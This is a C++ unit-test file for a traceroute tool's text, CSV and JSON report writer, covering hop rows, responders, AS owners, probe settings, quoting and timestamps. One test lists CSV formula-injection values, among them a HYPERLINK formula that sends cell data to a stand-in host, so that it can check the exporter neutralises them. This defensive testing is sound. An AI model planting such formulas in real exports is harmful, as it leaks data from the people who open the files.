// The text, CSV and JSON reports of one summary that has every kind of hop,
// against the files in expected/; and the form a file name asks for.
#include <gtest/gtest.h>

#include <chrono>
#include <cstdlib>
#include <ctime>
#include <fstream>
#include <sstream>
#include <string>

#include "report/Report.h"

#ifndef HALVORO_REPORT_EXPECTED
#error "HALVORO_REPORT_EXPECTED must name the folder of the expected reports"
#endif

namespace {

using report::Format;
using Hop = trace::HopReport;

std::string Expected(const std::string& name) {
  std::ifstream in(std::string(HALVORO_REPORT_EXPECTED "/") + name, std::ios::binary);
  EXPECT_TRUE(in) << name;
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

Hop MakeHop(int number, std::uint16_t sent, std::uint16_t received, std::uint32_t min, std::uint32_t max,
            std::uint32_t avg, std::string ip, std::string name, std::string message) {
  Hop hop;
  hop.Hop = number;
  hop.Sent = sent;
  hop.Received = received;
  hop.Lost = static_cast<std::uint16_t>(sent - received);
  hop.MinTime = min;
  hop.MaxTime = max;
  hop.AvgTime = avg;
  hop.HopIP = std::move(ip);
  hop.HopName = std::move(name);
  hop.HopMessage = std::move(message);
  // An ordinary hop: one router answered every answer, as the core reports it.
  if (received > 0) hop.Responders.push_back({hop.HopIP, hop.HopName, received, min, max, avg, std::nullopt});
  return hop;
}

// The process's time zone for the life of this object.
class ScopedZone {
 public:
  explicit ScopedZone(const char* zone) {
    const char* before = std::getenv("TZ");
    hadZone_ = before != nullptr;
    if (hadZone_) saved_ = before;
    setenv("TZ", zone, 1);
    tzset();
  }
  ~ScopedZone() {
    if (hadZone_)
      setenv("TZ", saved_.c_str(), 1);
    else
      unsetenv("TZ");
    tzset();
  }

 private:
  std::string saved_;
  bool hadZone_ = false;
};

class ReportTest : public ::testing::Test {
 protected:
  void SetUp() override {
    run_.host = "dest.test";
    run_.hops = 30;
    run_.queries = 3;
    run_.timeout = 1000;
    run_.wait = 0;
    run_.resolve = true;
    run_.start = std::chrono::system_clock::from_time_t(1769860800);  // 2026-01-31 12:00:00 UTC
    run_.cancelled = false;

    summary_.Resolved = true;
    summary_.HostName = "dest.test";
    summary_.HostIP = "10.9.0.5";
    summary_.Hops = {
        MakeHop(1, 3, 3, 1, 3, 2, "10.9.0.1", "", ""),
        MakeHop(2, 3, 2, 12, 15, 13, "10.9.0.2", "gw2.test", ""),
        MakeHop(3, 3, 0, 0, 0, 0, "", "", "请求超时"),
        MakeHop(4, 0, 0, 0, 0, 0, "", "", "Error 10055, \"no buffer space\""),
        MakeHop(5, 3, 3, 20, 25, 22, "10.9.0.5", "dest.test", ""),
    };
    // Hop 2 was answered by two routers: the one it shows last.
    summary_.Hops[1].Responders = {{"10.9.0.22", "", 1, 15, 15, 15, std::nullopt},
                                   {"10.9.0.2", "gw2.test", 1, 12, 12, 12, std::nullopt}};
    summary_.Lines = {
        "正在追踪路由到 dest.test [10.9.0.5]",
        "超过最大值 30 次转发",
        "  1 最小=   1 ms 最大=   3 ms 平均=   2 ms 10.9.0.1",
        "  2 最小=  12 ms 最大=  15 ms 平均=  13 ms 10.9.0.2 (gw2.test) 另有 10.9.0.22",
        "  3 最小=   0 ms 最大=   0 ms 平均=   0 ms 请求超时",
        "  4 最小=   0 ms 最大=   0 ms 平均=   0 ms Error 10055, \"no buffer space\"",
        "  5 最小=  20 ms 最大=  25 ms 平均=  22 ms 10.9.0.5 (dest.test)",
        "追踪已完成。",
    };
    summary_.ReachedDestination = true;
    summary_.Completed = true;
  }

  // The local time of the header is taken in a zone eight hours east of UTC.
  ScopedZone zone_{"CST-8"};
  report::RunDescription run_;
  report::Summary summary_;
};

TEST_F(ReportTest, EachFormMatchesItsExpectedFile) {
  EXPECT_EQ(report::Write(Format::Text, run_, summary_), Expected("route.txt"));
  EXPECT_EQ(report::Write(Format::Csv, run_, summary_), Expected("route.csv"));
  EXPECT_EQ(report::Write(Format::Json, run_, summary_), Expected("route.json"));
}

TEST_F(ReportTest, UnresolvedHostHasNoAddressAndNoRows) {
  report::Summary unresolved;
  unresolved.Lines = {"无法解析地址 no.such.test"};
  run_.host = "no.such.test";
  run_.resolve = false;
  EXPECT_EQ(report::TextReport(run_, unresolved),
            "域名或地址: no.such.test\n"
            "目标地址: 无法解析\n"
            "转发次数: 30\n"
            "查询次数: 3\n"
            "超时时间: 1000 ms\n"
            "等待周期: 0 ms\n"
            "解析地址: 否\n"
            "开始时间: 2026-01-31 20:00:00 +0800\n"
            "\n"
            "无法解析地址 no.such.test\n");
  EXPECT_EQ(report::CsvReport(run_, unresolved), "hop,address,name,sent,received,lost,min,max,avg,message,responders\r\n");
}

asinfo::AsAnswer Owner(asinfo::AsAnswer::Kind kind, std::vector<std::uint32_t> asns = {}, std::string prefix = "",
                       std::string country = "", std::string name = "") {
  asinfo::AsAnswer answer;
  answer.kind = kind;
  answer.asns = std::move(asns);
  answer.prefix = std::move(prefix);
  answer.country = std::move(country);
  answer.name = std::move(name);
  return answer;
}

// With the owners looked up, every hop says who runs it, as far as known; the
// reports of a run without them are the files above.
TEST_F(ReportTest, OwnersOfTheHopsInCsvAndJson) {
  using Kind = asinfo::AsAnswer::Kind;
  run_.asZone = "as.lab.test";
  summary_.Hops[0].As = Owner(Kind::Private);
  summary_.Hops[1].As = Owner(Kind::Found, {64500, 64501}, "10.9.0.0/24", "ZZ", "LAB, \"ONE\"");
  summary_.Hops[4].As = Owner(Kind::Unknown);
  summary_.Hops[3].As = Owner(Kind::Found, {64502}, "10.9.0.0/16");

  const std::string csv = report::CsvReport(run_, summary_);
  EXPECT_EQ(csv,
            "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country,responders\r\n"
            "1,10.9.0.1,,3,3,0,1,3,2,,,,,,10.9.0.1 3 1/3/2\r\n"
            "2,10.9.0.2,gw2.test,3,2,1,12,15,13,,64500,\"LAB, \"\"ONE\"\"\",10.9.0.0/24,ZZ,"
            "10.9.0.22 1 15/15/15; 10.9.0.2 (gw2.test) 1 12/12/12\r\n"
            "3,,,3,0,3,0,0,0,请求超时,,,,,\r\n"
            "4,,,0,0,0,0,0,0,\"Error 10055, \"\"no buffer space\"\"\",64502,,10.9.0.0/16,,\r\n"
            "5,10.9.0.5,dest.test,3,3,0,20,25,22,,,,,,10.9.0.5 (dest.test) 3 20/25/22\r\n");

  const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
  EXPECT_EQ(json["settings"]["as_zone"], "as.lab.test");
  const auto& hops = json["hops"];
  EXPECT_EQ(hops[0]["as_status"], "private");
  EXPECT_TRUE(hops[0]["asn"].is_null());
  EXPECT_EQ(hops[1]["as_status"], "found");
  EXPECT_EQ(hops[1]["asn"], 64500);
  EXPECT_EQ(hops[1]["asns"], nlohmann::ordered_json({64500, 64501}));
  EXPECT_EQ(hops[1]["as_name"], "LAB, \"ONE\"");
  EXPECT_EQ(hops[1]["prefix"], "10.9.0.0/24");
  EXPECT_EQ(hops[1]["country"], "ZZ");
  EXPECT_TRUE(hops[2]["as_status"].is_null());  // no address, nothing asked
  EXPECT_TRUE(hops[3]["as_name"].is_null());
  EXPECT_TRUE(hops[3]["country"].is_null());
  EXPECT_EQ(hops[4]["as_status"], "unknown");
  for (const char* member : {"asn", "asns", "as_name", "prefix", "country"})
    EXPECT_TRUE(hops[4][member].is_null()) << member;
  // The members stay where they are; those of the owner follow.
  std::vector<std::string> members;
  for (auto it = hops[1].begin(); it != hops[1].end(); ++it) members.push_back(it.key());
  EXPECT_EQ(members, (std::vector<std::string>{"hop", "sent", "received", "lost", "min", "max", "avg", "address",
                                               "name", "message", "asn", "asns", "as_name", "prefix", "country",
                                               "as_status", "responders"}));
}

// Every router that answered, in the JSON hop and the CSV's last column, in
// the order first heard: none for a silent hop, one for an ordinary one.
TEST_F(ReportTest, RespondersOfEachHopInJsonAndCsv) {
  const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
  const auto& hops = json["hops"];
  EXPECT_EQ(hops[1]["responders"], nlohmann::ordered_json::parse(R"([
      {"address": "10.9.0.22", "name": "", "received": 1, "min": 15, "max": 15, "avg": 15},
      {"address": "10.9.0.2", "name": "gw2.test", "received": 1, "min": 12, "max": 12, "avg": 12}])"));
  EXPECT_EQ(hops[0]["responders"].size(), 1u);
  EXPECT_EQ(hops[2]["responders"], nlohmann::ordered_json::array());
  EXPECT_EQ(hops[4]["responders"][0]["name"], "dest.test");

  // A name from the network with a separator in it keeps the field whole.
  summary_.Hops[1].Responders[0].name = "a,\"b\"";
  const std::string csv = report::CsvReport(run_, summary_);
  EXPECT_NE(csv.find(",\"10.9.0.22 (a,\"\"b\"\") 1 15/15/15; 10.9.0.2 (gw2.test) 1 12/12/12\"\r\n"), std::string::npos)
      << csv;
}

// The probe of a run: echo says nothing of itself (its reports stay as they
// were); UDP and TCP name the protocol and port in the JSON settings and the
// text header, and say that each probe travelled on a flow of its own.
TEST_F(ReportTest, ProbeOfTheRunInJsonAndText) {
  struct Case {
    ProbeKind probe;
    const char* protocol;  // null: no member
    int port;
    const char* flows;
    const char* header;  // null: no line
  };
  const Case cases[] = {
      {{}, nullptr, 0, "one", nullptr},
      {{ProbeProtocol::Tcp, 0}, "tcp", 80, "per_probe", "探测方式: TCP 端口 80\n"},
      {{ProbeProtocol::Udp, 53}, "udp", 53, "per_probe", "探测方式: UDP 端口 53\n"},
  };
  for (const Case& c : cases) {
    run_.probe = c.probe;
    const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
    EXPECT_EQ(json["settings"]["flows"], c.flows);
    EXPECT_EQ(json["settings"].contains("protocol"), c.protocol != nullptr);
    EXPECT_EQ(json["settings"].contains("port"), c.protocol != nullptr);
    if (c.protocol) {
      EXPECT_EQ(json["settings"]["protocol"], c.protocol);
      EXPECT_EQ(json["settings"]["port"], c.port);
    }
    const std::string text = report::TextReport(run_, summary_);
    EXPECT_EQ(text.find("探测方式: ") != std::string::npos, c.header != nullptr) << text;
    if (c.header) {
      EXPECT_NE(text.find(std::string("\n") + c.header + "开始时间: "), std::string::npos) << text;
    }
  }
  trace::Settings settings;
  settings.probe = {ProbeProtocol::Udp, 53};
  EXPECT_EQ(report::DescriptionOf(settings, {}, false).probe, settings.probe);
}

// The flows the run's queries travelled on: named in the JSON settings, and
// in the text header when each query had its own.
TEST_F(ReportTest, FlowsOfTheRunInJsonAndText) {
  for (trace::Flows flows : {trace::Flows::One, trace::Flows::All}) {
    run_.flows = flows;
    const bool all = flows == trace::Flows::All;
    const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
    EXPECT_EQ(json["settings"]["flows"], all ? "all" : "one");
    const std::string text = report::TextReport(run_, summary_);
    EXPECT_EQ(text.find("解析地址: 是\n所有路径: 是\n开始时间: ") != std::string::npos, all) << text;
  }
  trace::Settings settings;
  settings.flows = trace::Flows::All;
  EXPECT_EQ(report::DescriptionOf(settings, {}, false).flows, trace::Flows::All);
}

TEST(ReportCsv, FieldsWithSeparatorsQuotesOrLineBreaksAreQuoted) {
  struct Case {
    std::string held, written;
  } cases[] = {
      {"gw.test", "gw.test"},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"one\ntwo", "\"one\ntwo\""},
      {"one\rtwo", "\"one\rtwo\""},
      {" x ", " x "},
      {"", ""},
  };
  // In the message column, which holds the text as it is (a host name is
  // shown without its line breaks).
  for (const Case& c : cases) {
    report::Summary summary;
    Hop hop;
    hop.Hop = 1;
    hop.HopMessage = c.held;
    summary.Hops = {hop};
    EXPECT_EQ(report::CsvReport(report::RunDescription{}, summary),
              "hop,address,name,sent,received,lost,min,max,avg,message,responders\r\n1,,,0,0,0,0,0,0," + c.written +
                  ",\r\n")
        << c.held;
  }
}

// Text that a spreadsheet would run as a formula, in every text column (a
// hop's name and message, the AS name), starts with a single quote; numbers
// and harmless texts stay as they are. (A host name loses a carriage return
// before that, as every output shows it.)
TEST(ReportCsv, TextThatASpreadsheetWouldRunIsGuarded) {
  struct Case {
    std::string held, written, name;
  } cases[] = {
      {"=HYPERLINK(\"http://x/\"&A1)", "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\"", ""},
      {"+1", "'+1", ""},
      {"-Reserved AS-", "'-Reserved AS-", ""},
      {"@SUM(A1)", "'@SUM(A1)", ""},
      {"\tcmd", "'\tcmd", ""},
      {"\rcmd", "\"'\rcmd\"", "cmd"},
      {"=a,b", "\"'=a,b\"", ""},
      {"a=b-c", "a=b-c", ""},
      {"'quoted", "'quoted", ""},
      {"gw.test", "gw.test", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.held);
    report::RunDescription run;
    run.asZone = "as.test";
    report::Summary summary;
    Hop hop;
    hop.Hop = 1;
    hop.HopName = c.held;
    hop.HopMessage = c.held;
    asinfo::AsAnswer owner;
    owner.kind = asinfo::AsAnswer::Kind::Found;
    owner.asns = {64500};
    owner.name = c.held;
    hop.As = owner;
    summary.Hops = {hop};
    EXPECT_EQ(report::CsvReport(run, summary),
              "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country,responders\r\n1,," +
                  (c.name.empty() ? c.written : c.name) + ",0,0,0,0,0,0," + c.written + ",64500," + c.written +
                  ",,,\r\n");
  }
}

TEST(ReportFormat, FileNamesAskForTheirFormByExtension) {
  struct Case {
    const char* name;
    std::optional<Format> format;
  } cases[] = {
      {"route.txt", Format::Text},    {"route.CSV", Format::Csv},   {"/tmp/a.b/route.Json", Format::Json},
      {"route", std::nullopt},        {".csv", std::nullopt},       {"route.csv.bak", std::nullopt},
      {"/tmp/x.json/route", std::nullopt}, {"route.", std::nullopt},
  };
  for (const Case& c : cases) EXPECT_EQ(report::FormatOfFileName(c.name), c.format) << c.name;
  EXPECT_STREQ(report::Extension(Format::Csv), "csv");
}

TEST(ReportTimes, UtcAndLocalTimesInWholeSeconds) {
  using namespace std::chrono;
  const auto leapDay = system_clock::time_point{seconds{951782400} + milliseconds{999}};
  EXPECT_EQ(report::Iso8601Utc(system_clock::time_point{}), "1970-01-01T00:00:00Z");
  EXPECT_EQ(report::Iso8601Utc(leapDay), "2000-02-29T00:00:00Z");
  // The samples' times keep their milliseconds, cut rather than rounded.
  EXPECT_EQ(report::Iso8601UtcMs(leapDay), "2000-02-29T00:00:00.999Z");
  EXPECT_EQ(report::Iso8601UtcMs(system_clock::time_point{milliseconds{7} + microseconds{999}}),
            "1970-01-01T00:00:00.007Z");
  ScopedZone west("EST5");
  EXPECT_EQ(report::LocalDateTime(leapDay), "2000-02-28 19:00:00 -0500");
}

}  // namespace
